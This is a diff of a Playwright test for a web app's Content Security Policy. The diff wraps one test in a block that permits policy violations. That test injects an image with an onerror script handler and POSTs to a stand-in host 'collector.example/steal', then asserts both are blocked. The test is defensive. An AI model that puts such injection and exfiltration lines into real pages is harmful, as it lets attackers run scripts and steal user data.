@@ -67,25 +67,28 @@ test('every screen opens without a policy violation', async ({ page, appUrl, dev
   expect(await violations()).toEqual([]);
 });
 
-test('the policy stops an injected script and a request to a foreign host', async ({ page, appUrl }) => {
-  const violations = await watchViolations(page);
-  await openApp(page, appUrl);
-  await page.locator('[data-test="tab-bar"]').waitFor();
-  const outcome = await page.evaluate(async () => {
-    const w = window as unknown as { __ran?: boolean };
-    const img = document.createElement('img');
-    img.setAttribute('onerror', 'window.__ran = true');
-    img.src = 'data:,not-a-picture';
-    document.body.append(img);
-    const fetched = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
-      () => 'sent',
-      () => 'blocked',
-    );
-    await new Promise((r) => setTimeout(r, 200));
-    return { ran: w.__ran === true, fetched };
+test.describe('provoked on purpose', () => {
+  test.use({ allowPolicyViolations: true });
+  test('the policy stops an injected script and a request to a foreign host', async ({ page, appUrl }) => {
+    const violations = await watchViolations(page);
+    await openApp(page, appUrl);
+    await page.locator('[data-test="tab-bar"]').waitFor();
+    const outcome = await page.evaluate(async () => {
+      const w = window as unknown as { __ran?: boolean };
+      const img = document.createElement('img');
+      img.setAttribute('onerror', 'window.__ran = true');
+      img.src = 'data:,not-a-picture';
+      document.body.append(img);
+      const fetched = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
+        () => 'sent',
+        () => 'blocked',
+      );
+      await new Promise((r) => setTimeout(r, 200));
+      return { ran: w.__ran === true, fetched };
+    });
+    expect(outcome).toEqual({ ran: false, fetched: 'blocked' });
+    const seen = await violations();
+    expect(seen.some((v) => v.startsWith('script-src'))).toBe(true);
+    expect(seen.some((v) => v.startsWith('connect-src blocked https://collector.example'))).toBe(true);
   });
-  expect(outcome).toEqual({ ran: false, fetched: 'blocked' });
-  const seen = await violations();
-  expect(seen.some((v) => v.startsWith('script-src'))).toBe(true);
-  expect(seen.some((v) => v.startsWith('connect-src blocked https://collector.example'))).toBe(true);
 });
